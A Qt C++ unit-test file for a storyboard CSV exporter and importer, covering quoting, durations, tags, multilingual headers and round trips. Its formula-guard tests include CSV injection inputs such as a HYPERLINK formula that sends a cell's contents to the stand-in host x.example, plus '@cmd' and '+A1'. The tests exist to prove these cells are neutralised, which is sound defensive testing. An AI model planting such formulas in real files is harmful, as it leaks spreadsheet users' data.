// The storyboard CSV: the exact bytes of a project with an active select
// column and a deleted one, field quoting (a lone carriage return included),
// durations, custom cells, and a round trip through our own table import
// that gives back every cell, custom columns included; formula-like cells
// written as text and read back as written; tags that hold a separator
// kept whole.

#include "export/ExportSnapshot.h"
#include "export/StoryboardCsv.h"
#include "export/StoryboardTableImport.h"

#include "foundation/LanguagePreferences.h"
#include "foundation/Text.h"
#include "model/ModelSchema.h"
#include "model/Project.h"
#include "model/ProjectCustomColumn.h"
#include "model/Shot.h"
#include "store/Store.h"

#include <QRegularExpression>
#include <QTemporaryDir>
#include <QTest>

using namespace exporting;
using namespace model;

namespace {

// The store's database file lives in dir, and members are destroyed in reverse order, so dir must
// stay declared before store: the folder is then removed only after the store is gone. The project
// is handed to the store by insert and nothing here deletes it.
struct Fixture
{
    QTemporaryDir dir;
    store::Store store;
    Project *project = nullptr;

    Fixture()
    {
        // openModelStore gives back an error when it fails and nothing when it succeeds. qFatal
        // ends the whole run, since no test could go on without a store.
        if (const auto err = openModelStore(store, dir.filePath(QStringLiteral("s.sqlite"))))
            qFatal("store: %s", qPrintable(err->message));
        project = new Project(QStringLiteral("新品"), ProjectType::ad, ProjectOrientation::landscape, QString(),
                              std::nullopt, QDateTime::currentDateTimeUtc());
        store.insert(project);
        // Shots hold an option's id (o1), while the CSV prints its label (A机). The second label
        // holds a comma, so a shot with o2 also puts field quoting to work.
        ProjectCustomColumn camera{QStringLiteral("c1"), QStringLiteral("机位"), QStringLiteral("select"), std::nullopt,
                                   QList<ProjectCustomColumn::Option>{{QStringLiteral("o1"), QStringLiteral("A机"),
                                                                       QStringLiteral("red")},
                                                                      {QStringLiteral("o2"), QStringLiteral("B,机"),
                                                                       QStringLiteral("blue")}}};
        // The fourth value, true, marks the column as deleted. It stays in the project's list, so
        // a test can check that neither its name nor a shot's old value for it reaches the file.
        ProjectCustomColumn gone{QStringLiteral("c2"), QStringLiteral("旧列"), QStringLiteral("text"), true, std::nullopt};
        project->setCustomColumns({camera, gone});
    }

    // Ties a new shot to the project and inserts it, then sets custom fields only when some are
    // given. The pointer comes back so that a caller can go on to set tags, which are not among
    // the values passed in here.
    Shot *shot(const Shot::Values &v, const QMap<QString, QString> &custom = {})
    {
        auto *s = new Shot(v);
        s->setProject(project);
        store.insert(s);
        if (!custom.isEmpty())
            s->setCustomFields(custom);
        return s;
    }

    // Takes a new snapshot at each call, so shots, tags and columns must be set before it; what
    // changes later is not in the bytes returned.
    QByteArray csv(bool) { return storyboardCsvData(StoryboardSnapshot::capture(*project, project->orderedShots(), false)); }
};

} // namespace

// Qt Test runs each private slot as a test, and a slot named like another with _data added fills
// the rows that the other reads with QFETCH. Tests that need a project build their own Fixture, so
// no shots carry over. The interface language is shared by the whole process, and headerRoundTrip
// has to put it back.
class TestStoryboardCsv : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void acceptance()
    {
        Fixture f;
        Shot::Values a;
        a.order = 0;
        a.shotNumber = QStringLiteral("1");
        a.content = QStringLiteral("a,b");
        a.durationSec = 3;
        // The value for c2 belongs to the deleted column, so "old" must be missing from the row
        // expected below.
        f.shot(a, {{QStringLiteral("c1"), QStringLiteral("o1")}, {QStringLiteral("c2"), QStringLiteral("old")}});
        Shot::Values b;
        b.order = 1;
        b.shotNumber = QStringLiteral("2");
        b.durationSec = 2.5;
        b.status = ShotStatus::shot;
        // This id matches no option of the column. The cell is expected to be empty rather than to
        // show the bare id.
        f.shot(b, {{QStringLiteral("c1"), QStringLiteral("deleted-option")}});
        const QByteArray bytes = f.csv(false);
        // The UTF-8 byte order mark, by which spreadsheet programs recognise the encoding. It is
        // three bytes long, hence mid(3) in the next comparison.
        QVERIFY(bytes.startsWith("\xEF\xBB\xBF"));
        // Rows are parted by CR LF and the last one has no line end after it. The second row ends
        // in a comma because its last cell, the camera column, is empty: six commas follow the
        // status, one before each of the six remaining cells.
        QCOMPARE(QString::fromUtf8(bytes.mid(3)),
                 QStringLiteral("镜号,景别,运镜,焦段,场景时段,拍摄场景,时长(秒),状态,画面内容,台词,拍摄备注,实拍记录,标签,机位\r\n"
                                "1,,,,,,3,待拍,\"a,b\",,,,,A机\r\n"
                                "2,,,,,,2.5,已拍,,,,,,"));
    }

    // With no shots and no custom columns the file is the mark and the header of 13 fixed columns,
    // again without a line end.
    void emptyList()
    {
        Fixture f;
        f.project->setCustomColumns({});
        QCOMPARE(f.csv(false), QByteArray("\xEF\xBB\xBF") +
                                   QStringLiteral("镜号,景别,运镜,焦段,场景时段,拍摄场景,时长(秒),状态,画面内容,台词,拍摄备注,实拍记录,标签").toUtf8());
    }

    // A field is quoted only when it holds a comma, a quote, a carriage return or a line feed, and
    // quotes inside it are doubled: say "hi" has two quotes inside, which become four, plus the
    // outer pair.
    void field_data()
    {
        QTest::addColumn<QString>("value");
        QTest::addColumn<QString>("written");
        QTest::newRow("plain") << "abc" << "abc";
        // Spaces at the ends neither cause quoting nor get trimmed on writing.
        QTest::newRow("spaces kept") << "  a  " << "  a  ";
        QTest::newRow("comma") << "a,b" << "\"a,b\"";
        QTest::newRow("quote") << "say \"hi\"" << "\"say \"\"hi\"\"\"";
        QTest::newRow("line feed") << "a\nb" << "\"a\nb\"";
        QTest::newRow("crlf") << "a\r\nb" << "\"a\r\nb\"";
        // A reader may take a carriage return alone as a line end, so without quotes this field
        // could split its row in two.
        QTest::newRow("lone carriage return") << "a\rb" << "\"a\rb\"";
        QTest::newRow("emoji") << "🎬" << "🎬";
    }
    void field()
    {
        QFETCH(QString, value);
        QFETCH(QString, written);
        QCOMPARE(csvField(value), written);
    }

    // A cell a spreadsheet would run as a formula gets a quote in front;
    // numbers with a sign do not; our import takes that one quote off again.
    void formulaCells_data()
    {
        QTest::addColumn<QString>("value");
        QTest::addColumn<QString>("written");
        QTest::newRow("hyperlink") << "=HYPERLINK(\"https://x.example/?\"&B2, \"看\")"
                                   << "'=HYPERLINK(\"https://x.example/?\"&B2, \"看\")";
        QTest::newRow("plus") << "+A1" << "'+A1";
        QTest::newRow("minus formula") << "-2+3*A1" << "'-2+3*A1";
        QTest::newRow("at") << "@SUM(A1:A9)" << "'@SUM(A1:A9)";
        // A leading tab or carriage return is enough for the guard, whatever the sign behind it.
        QTest::newRow("tab") << "\t=1" << "'\t=1";
        QTest::newRow("carriage return") << "\r=1" << "'\r=1";
        QTest::newRow("dash alone") << "-" << "'-";
        // The exemption for signed numbers does not reach a decimal point: -5.5 is guarded while
        // -5 in the next row is not.
        QTest::newRow("decimal with sign") << "-5.5" << "'-5.5";
        QTest::newRow("negative number") << "-5" << "-5";
        QTest::newRow("phone number") << "+86 138 0000 0000" << "+86 138 0000 0000";
        // The text already looks like a guarded cell. Without a second quote the import would take
        // the first one off and give back =x instead of '=x.
        QTest::newRow("quote before a formula") << "'=x" << "''=x";
        // Written with three quotes so that taking one off leaves the two that were there.
        QTest::newRow("two quotes") << "''" << "'''";
        // Stays unchanged in both directions: a quote before ordinary text is not a guard, so the
        // import must not remove it.
        QTest::newRow("quote before text") << "'hello" << "'hello";
        QTest::newRow("formula sign inside") << "a=b" << "a=b";
        QTest::newRow("empty") << "" << "";
    }
    // Checks both functions on the same row, because removal has to undo exactly what guarding
    // did. A change to the rule in one of them needs the same change in the other.
    void formulaCells()
    {
        QFETCH(QString, value);
        QFETCH(QString, written);
        QCOMPARE(formulaGuarded(value), written);
        QCOMPARE(formulaGuardRemoved(written), value);
    }

    // Through the whole file: every formula-like cell stands in the file
    // behind its quote, and the import gives every text back.
    void formulaRoundTrip()
    {
        Fixture f;
        f.project->setCustomColumns({});
        const QStringList values{QStringLiteral("=HYPERLINK(\"https://x.example/?\"&B2, \"看\")"), QStringLiteral("+A1"),
                                 QStringLiteral("@cmd"), QStringLiteral("-5"), QStringLiteral("+86 138 0000 0000"),
                                 QStringLiteral("'=x"), QStringLiteral("'hello"), QStringLiteral("=1,2")};
        // Each value goes into two columns, content and dialogue, so the guard is checked in more
        // than one place of the row.
        for (int i = 0; i < values.size(); ++i) {
            Shot::Values v;
            v.order = i;
            v.shotNumber = QString::number(i + 1);
            v.content = values.at(i);
            v.dialogue = values.at(i);
            f.shot(v);
        }
        const QByteArray bytes = f.csv(false);
        const QString text = QString::fromUtf8(bytes);
        // Splitting at CR LF gives whole rows only because no value here holds a line break;
        // mid(1) leaves out the header.
        for (const QString &line : text.split(QStringLiteral("\r\n")).mid(1)) {
            // Looks for a formula sign straight after a separator, or after the opening quote of a
            // quoted field, as =1,2 would have without its guard. The plus is searched for as +A
            // because the phone number rightly begins with a bare plus.
            for (const char *danger : {",=", ",+A", ",@", ",\"="})
                QVERIFY2(!line.contains(QLatin1String(danger)), qPrintable(line));
        }
        // The signed numbers must stand without a guard, so a writer that guarded each plus or
        // minus would fail here.
        QVERIFY(text.contains(QStringLiteral(",-5,")) && text.contains(QStringLiteral(",+86 138 0000 0000,")));
        // The import's steps in order: file bytes to text, text to headers and rows, headers to
        // guessed fields, then rows to shot inputs.
        const auto table = StoryboardTableImport::parse(StoryboardTableImport::textFromFileData(bytes));
        const auto mapped = StoryboardTableImport::mapRows(table, StoryboardTableImport::guessFields(table.headers));
        QVERIFY2(mapped.problems.isEmpty(), qPrintable(mapped.problems.join(u'\n')));
        // QCOMPARE leaves the test when it fails, so the loop below never indexes past the mapped
        // rows.
        QCOMPARE(mapped.rows.size(), values.size());
        for (int i = 0; i < values.size(); ++i) {
            const model::ShotInput in = StoryboardTableImport::shotInput(mapped.rows.at(i));
            QCOMPARE(in.content, values.at(i));
            QCOMPARE(in.dialogue, values.at(i));
        }
    }

    // A text that begins with a line break from a CR LF source, or a tab,
    // is written behind its quote too; read back, it is the text trimmed
    // as every cell, without a stray quote (also when nothing but white
    // space follows the quote).
    void formulaGuardBeforeWhiteSpace_data()
    {
        QTest::addColumn<QString>("value");
        QTest::addColumn<QString>("imported");
        QTest::newRow("carriage return, line feed, text") << "\r\n门外有人" << "门外有人";
        QTest::newRow("lone carriage return, text") << "\r门外有人" << "门外有人";
        // Only white space follows the guard in the file, and the import must come out empty, not
        // as a single quote.
        QTest::newRow("line breaks only") << "\r\n\r\n" << "";
        QTest::newRow("tab and space only") << "\t " << "";
        QTest::newRow("tab, text") << "\t门外有人" << "门外有人";
    }
    void formulaGuardBeforeWhiteSpace()
    {
        QFETCH(QString, value);
        QFETCH(QString, imported);
        Fixture f;
        f.project->setCustomColumns({});
        Shot::Values v;
        v.order = 0;
        v.shotNumber = QStringLiteral("1");
        v.content = QStringLiteral("画面");
        v.dialogue = value;
        v.note = value;
        f.shot(v);
        const QByteArray bytes = f.csv(false);
        // Counts cells that begin with the guard, with or without a field quote before it: the tab
        // texts need no field quoting (,'), those with a carriage return do (,"'). The two matches
        // are dialogue and note.
        QCOMPARE(QString::fromUtf8(bytes).count(QRegularExpression(QStringLiteral(",\"?'"))), 2);
        const auto table = StoryboardTableImport::parse(StoryboardTableImport::textFromFileData(bytes));
        const auto mapped = StoryboardTableImport::mapRows(table, StoryboardTableImport::guessFields(table.headers));
        QVERIFY2(mapped.problems.isEmpty(), qPrintable(mapped.problems.join(u'\n')));
        const model::ShotInput in = StoryboardTableImport::shotInput(mapped.rows.first());
        QCOMPARE(in.dialogue, imported);
        QCOMPARE(in.note, imported);
    }

    // A tag that holds a tag separator (or a quote) is written between
    // quotes and comes back whole.
    void tagsWithSeparators()
    {
        Fixture f;
        f.project->setCustomColumns({});
        const QStringList tags{QStringLiteral("夜,雨"), QStringLiteral("外景"), QStringLiteral("A、B"),
                               QStringLiteral("say \"hi\""), QStringLiteral("甲；乙"), QStringLiteral("=x")};
        Shot::Values v;
        v.order = 0;
        v.shotNumber = QStringLiteral("1");
        v.content = QStringLiteral("画面");
        f.shot(v)->setTags(tags);
        const QByteArray bytes = f.csv(false);
        // These quotes are inside the cell and separate from the CSV's own, which go around the
        // whole cell and double them once more. The import undoes the CSV layer first and splits
        // the tags afterwards. The last tag, =x, stays bare, as it holds no separator or quote.
        QCOMPARE(tagsCell(tags), QStringLiteral("\"夜,雨\"、外景、\"A、B\"、\"say \"\"hi\"\"\"、\"甲；乙\"、=x"));
        const auto table = StoryboardTableImport::parse(StoryboardTableImport::textFromFileData(bytes));
        const auto mapped = StoryboardTableImport::mapRows(table, StoryboardTableImport::guessFields(table.headers));
        QVERIFY2(mapped.problems.isEmpty(), qPrintable(mapped.problems.join(u'\n')));
        QCOMPARE(StoryboardTableImport::shotInput(mapped.rows.first()).tags, tags);
        // Cells typed by hand keep splitting at every separator.
        QCOMPARE(tagsFromCell(QStringLiteral("夜，雨、外景;say \"hi\"")),
                 (QStringList{QStringLiteral("夜"), QStringLiteral("雨"), QStringLiteral("外景"),
                              QStringLiteral("say \"hi\"")}));
        // A quote that opens a tag but is never closed counts as plain text, so the separator
        // after it still splits.
        QCOMPARE(tagsFromCell(QStringLiteral("\"open、x")), (QStringList{QStringLiteral("\"open"), QStringLiteral("x")}));
    }

    void duration_data()
    {
        QTest::addColumn<double>("seconds");
        QTest::addColumn<QString>("written");
        QTest::newRow("whole") << 3.0 << "3";
        QTest::newRow("half") << 2.5 << "2.5";
        QTest::newRow("tenth") << 0.1 << "0.1";
        QTest::newRow("zero") << 0.0 << "0";
        // Very large values are written in exponent form, not as a row of digits.
        QTest::newRow("large whole") << 1e20 << "1e+20";
    }
    void duration()
    {
        QFETCH(double, seconds);
        QFETCH(QString, written);
        QCOMPARE(csvDuration(seconds), written);
        // No duration gives an empty cell, which stays distinct from a duration of zero, written
        // as 0.
        QCOMPARE(csvDuration(std::nullopt), QString());
    }

    // The header a CSV is written with, in any interface language, maps
    // back to the fields its columns hold when the file is imported again
    // (in any language).
    void headerRoundTrip_data()
    {
        QTest::addColumn<foundation::AppLanguage>("written");
        QTest::addColumn<foundation::AppLanguage>("read");
        using foundation::AppLanguage;
        const QList<std::pair<const char *, AppLanguage>> langs{
            {"zh-Hans", AppLanguage::Simplified}, {"zh-Hant", AppLanguage::Traditional}, {"en", AppLanguage::English}};
        // Pairs each writing language with each reading language, the same one included: nine
        // rows.
        for (const auto &[wn, w] : langs)
            for (const auto &[rn, r] : langs)
                QTest::addRow("%s -> %s", wn, rn) << w << r;
    }
    void headerRoundTrip()
    {
        QFETCH(foundation::AppLanguage, written);
        QFETCH(foundation::AppLanguage, read);
        auto &prefs = foundation::LanguagePreferences::instance();
        // Must be set before the CSV is made, because the header is written in the language
        // selected at that time.
        prefs.setSelection(written);
        Fixture f;
        Shot::Values v;
        v.shotNumber = QStringLiteral("1");
        v.content = QStringLiteral("x");
        f.shot(v);
        const QByteArray bytes = f.csv(false);
        // Switched before the header is parsed and guessed, so the import has to know column names
        // of languages other than its own.
        prefs.setSelection(read);
        const auto table = StoryboardTableImport::parse(StoryboardTableImport::textFromFileData(bytes));
        using F = StoryboardTableImport::Field;
        const QList<F> fields = StoryboardTableImport::guessFields(table.headers);
        // Put back before the comparison, not after it: a failing QCOMPARE returns at once, and
        // later tests, such as roundTrip with its Chinese labels, would run in the wrong language.
        prefs.setSelection(foundation::AppLanguage::Simplified);
        // mid(0, 13) leaves out the custom column. The two ignored places are the status and the
        // take note, which are written to the file but not imported.
        QCOMPARE(fields.mid(0, 13), (QList<F>{F::number, F::size, F::movement, F::focal, F::time, F::scene, F::duration,
                                              F::ignore, F::content, F::dialogue, F::note, F::ignore, F::tags}));
    }

    void roundTrip()
    {
        Fixture f;
        // The column's name holds a comma, so the header row needs quoting as well.
        ProjectCustomColumn text{QStringLiteral("c3"), QStringLiteral("备忘, 甲"), QStringLiteral("text"), std::nullopt,
                                 std::nullopt};
        // Appends to the current list, since setting only the new column would drop the camera
        // column and the deleted one.
        QList<ProjectCustomColumn> columns = f.project->customColumns();
        columns.append(text);
        f.project->setCustomColumns(columns);
        const QStringList tricky{QStringLiteral("a,b"), QStringLiteral("say \"hi\""), QStringLiteral("line\nbreak"),
                                 QStringLiteral("lone\rreturn"), QStringLiteral("🎬 开机"), QStringLiteral("crlf\r\nin")};
        for (int i = 0; i < tricky.size(); ++i) {
            Shot::Values v;
            v.order = i;
            v.shotNumber = QStringLiteral("%1A").arg(i + 1);
            v.size = QStringLiteral("特写");
            // The offsets 1, 2 and 3, taken modulo the six texts, move each text through movement,
            // dialogue and the custom column, besides content. In row 4, for example, content has
            // text 4, movement 5, dialogue 0 and the custom cell 1.
            v.movement = tricky.at((i + 1) % tricky.size());
            v.focalLength = QStringLiteral("35mm");
            v.shootingTime = QStringLiteral("日景");
            v.shootingScene = QStringLiteral("咖啡店");
            v.durationSec = 1.5 * (i + 1);
            v.content = tricky.at(i);
            v.dialogue = tricky.at((i + 2) % tricky.size());
            v.note = QStringLiteral("备注 %1").arg(i);
            v.takeNote = QStringLiteral("第 %1 条").arg(i);
            // Odd rows take o2, whose label holds a comma.
            Shot *s = f.shot(v, {{QStringLiteral("c1"), i % 2 ? QStringLiteral("o2") : QStringLiteral("o1")},
                                 {QStringLiteral("c3"), tricky.at((i + 3) % tricky.size())}});
            s->setTags({QStringLiteral("夜"), QStringLiteral("外景")});
        }
        // The snapshot is kept so that the cells expected below come from the same one the file
        // was written from.
        const StoryboardSnapshot snap = StoryboardSnapshot::capture(*f.project, f.project->orderedShots(), false);
        const QByteArray bytes = storyboardCsvData(snap);
        const QString text8 = StoryboardTableImport::textFromFileData(bytes);
        const auto table = StoryboardTableImport::parse(text8);
        // 13 fixed columns and the two active custom ones; the deleted column adds none.
        QCOMPARE(table.headers.size(), 15);
        QCOMPARE(table.headers.at(13), QStringLiteral("机位"));
        QCOMPARE(table.headers.at(14), QStringLiteral("备忘, 甲"));
        QCOMPARE(table.rows.size(), snap.shots.size());
        // CR LF has to be replaced first. In the other order its carriage return would become a
        // line feed of its own, and one line end would turn into two.
        auto normalized = [](QString s) { return s.replace(QStringLiteral("\r\n"), QStringLiteral("\n")).replace(u'\r', u'\n'); };
        for (int i = 0; i < snap.shots.size(); ++i) {
            const ShotSnapshot &s = snap.shots.at(i);
            // Listed in the header's order. Joining the tags plainly matches the written cell only
            // because neither tag holds a separator or a quote.
            const QStringList expected{s.number, s.size, s.movement, s.focalLength, s.shootingTime, s.shootingScene,
                                       csvDuration(s.duration), s.statusLabel, s.content, s.dialogue, s.note,
                                       s.takeNote, s.tags.join(QStringLiteral("、")), s.customCells.at(0),
                                       s.customCells.at(1)};
            QStringList want;
            for (const QString &cell : expected)
                want << normalized(cell); // the parser reads every line end as a line feed
            // Compares the parsed table before any mapping, so the status, the take note and the
            // custom cells, which have no imported field, are checked too.
            QCOMPARE(table.rows.at(i), want);
        }
        // The fixed columns map back to their fields.
        using F = StoryboardTableImport::Field;
        const QList<F> fields = StoryboardTableImport::guessFields(table.headers);
        QCOMPARE(fields.mid(0, 13), (QList<F>{F::number, F::size, F::movement, F::focal, F::time, F::scene, F::duration,
                                              F::ignore, F::content, F::dialogue, F::note, F::ignore, F::tags}));
        const auto mapped = StoryboardTableImport::mapRows(table, fields);
        QVERIFY2(mapped.problems.isEmpty(), qPrintable(mapped.problems.join(u'\n')));
        // Row 1 has the second tricky text as its content and a duration of 1.5 * 2 = 3.0, the
        // values expected below.
        const model::ShotInput in = StoryboardTableImport::shotInput(mapped.rows.at(1));
        QCOMPARE(in.content, QStringLiteral("say \"hi\""));
        QCOMPARE(model::ShotInput::parseDuration(in.durationText), std::optional<double>(3.0));
        QCOMPARE(in.tags, (QStringList{QStringLiteral("夜"), QStringLiteral("外景")}));
    }
};

// Runs on a QCoreApplication, so no display is needed. The .moc include after it is required
// because the Q_OBJECT class is defined in a .cpp file.
QTEST_GUILESS_MAIN(TestStoryboardCsv)
#include "tst_storyboardcsv.moc"
